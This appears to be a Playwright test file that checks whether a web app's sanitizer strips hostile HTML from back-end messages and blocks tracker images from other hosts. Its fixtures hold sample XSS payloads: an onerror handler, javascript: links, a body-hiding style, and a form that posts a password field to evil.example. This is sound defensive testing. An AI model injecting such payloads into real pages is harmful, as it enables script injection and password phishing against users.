// Markup from the back end as the built app shows it: hostile message contents reach the
// screen only through the sanitizer.
import { expect, openSignedIn, test } from './fixtures'

const LIST = 'message/user/msg/listPagerByAppId/10001'

/**
 * Mixes things that must survive, the bold text and the https link, with things that must not: an
 * event handler, a javascript: link, a style that would hide the whole body, and a form.
 */
const HOSTILE =
  '<b>合同已盖章</b><img src=x onerror="window.__xss=1"><a href="javascript:window.__xss=1">点我</a>' +
  '<style>body{display:none}</style><form action="https://evil.example/"><input name="pw"></form>' +
  '<a href="https://news.example/a">详情</a>'

test('a hostile message content shows its text and nothing that runs', async ({ page, standin, errors }) => {
  const body = JSON.stringify({
    code: '0000',
    msg: '',
    data: { pageCount: 1, result: [{ id: 'x1', isRead: 0, createTime: '2026-12-01 10:00:00', content: HOSTILE, targetType: 'WORKFLOW' }] },
  })
  // Set before the page opens, since the first list request is the one to be answered with this
  // body.
  await standin.fault({ path: LIST, body, times: 1 })
  await openSignedIn(page, standin, '/pages/message/list/index')

  const content = page.locator('.message-item__content').first()
  await expect(content).toContainText('合同已盖章')
  await expect(content.locator('b')).toHaveText('合同已盖章')
  await expect(content.locator('script, style, form, input, [onerror]')).toHaveCount(0)
  // Two links go in and one href comes out, because the javascript: link does not keep its
  // address.
  await expect(content.locator('a[href]')).toHaveCount(1)
  await expect(content.locator('a[href]')).toHaveAttribute('href', 'https://news.example/a')
  // Had the style element taken effect, the body would be hidden and this would fail.
  await expect(page.locator('body')).toBeVisible()
  // The broken image fires its error event without any click, so the flag would be set if the
  // onerror attribute had survived.
  expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined()
  expect(errors).toEqual([])
})

test('message contents: outside pictures stay out, wide tables and long lines scroll in their own box', async ({ page, standin, errors }) => {
  // Twelve columns of text are wider than the list. The pre below is one line of 300 characters,
  // 10 × 30, with no place to break.
  const wide = '<table><tbody><tr>' + Array.from({ length: 12 }, (_, i) => `<td>第${i + 1}列数据项目名称</td>`).join('') + '</tr></tbody></table>'
  const pre = '<pre>' + 'ABCDEFGHIJ'.repeat(30) + '</pre>'
  // A picture from the origin that serves the app, which must be kept while the one from another
  // host is replaced.
  const own = `${standin.url}/static/img/message/copy.png`
  const messages = [
    { id: 'p1', content: `<p>路演照片</p><img src="https://tracker.example/p.png" alt="路演现场"><img src="${own}" alt="本站图片">` },
    { id: 'p2', content: `<p>财务摘要</p>${wide}${pre}` },
    { id: 'p3', content: '<p><a href="javascript:alert(1)">失效链接</a>保留文字</p>' },
  ].map((m) => ({ ...m, isRead: 0, createTime: '2026-12-01 10:00:00', targetType: 'WORKFLOW', targetId: '', expand: '{}' }))
  await standin.fault({ path: LIST, body: JSON.stringify({ code: '0000', msg: '', data: { pageCount: 1, result: messages } }), times: 1 })
  const foreign: string[] = []
  page.on('request', (r) => {
    // Collects requests that go to another origin. Addresses such as data: are left out by the
    // pattern because they cause no traffic.
    if (!r.url().startsWith(standin.url) && /^https?:/.test(r.url())) foreign.push(r.url())
  })
  const violations: string[] = []
  // Gives the page a function that reports back to this test. It has to exist before the page
  // opens, as does the listener below.
  await page.exposeFunction('__violation', (v: string) => violations.push(v))
  // An init script runs before the page's own scripts, so violations during startup are caught as
  // well.
  await page.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __violation(v: string): void }).__violation(`${e.violatedDirective} ${e.blockedURI}`)),
  )
  await openSignedIn(page, standin, '/pages/message/list/index')

  const item = (id: string) => page.locator(`.message-item[data-id="${id}"] .message-item__content`)
  // The placeholder takes over the picture's alt text, so the reader still learns what was there.
  await expect(item('p1').locator('.safe-html__image-placeholder')).toHaveText('外部图片未加载：路演现场')
  await expect(item('p1').locator('img')).toHaveAttribute('src', own)
  await expect(item('p3')).toHaveText('失效链接保留文字')
  await expect(item('p3').locator('a')).toHaveCount(0)

  // all() does not wait and may return nothing, in which case the loop checks nothing. The count
  // of 2 after it makes sure that both the table and the pre have a box.
  for (const box of await item('p2').locator('.safe-html__scroll').all()) {
    const { inner, outer } = await box.evaluate((el) => ({ inner: el.scrollWidth, outer: el.clientWidth }))
    expect(inner).toBeGreaterThan(outer)
  }
  await expect(item('p2').locator('.safe-html__scroll')).toHaveCount(2)
  // the page itself never scrolls sideways
  const list = page.locator('section.shell-page--top')
  expect(await list.evaluate((el) => el.scrollWidth - el.clientWidth)).toBeLessThanOrEqual(0)
  expect(await page.evaluate(() => document.documentElement.scrollWidth - window.innerWidth)).toBeLessThanOrEqual(0)

  // That nothing happens cannot be polled for, so late requests and violation reports get a moment
  // to arrive before the arrays are compared.
  await page.waitForTimeout(300)
  expect(foreign).toEqual([])
  expect(violations).toEqual([])
  expect(errors).toEqual([])
})
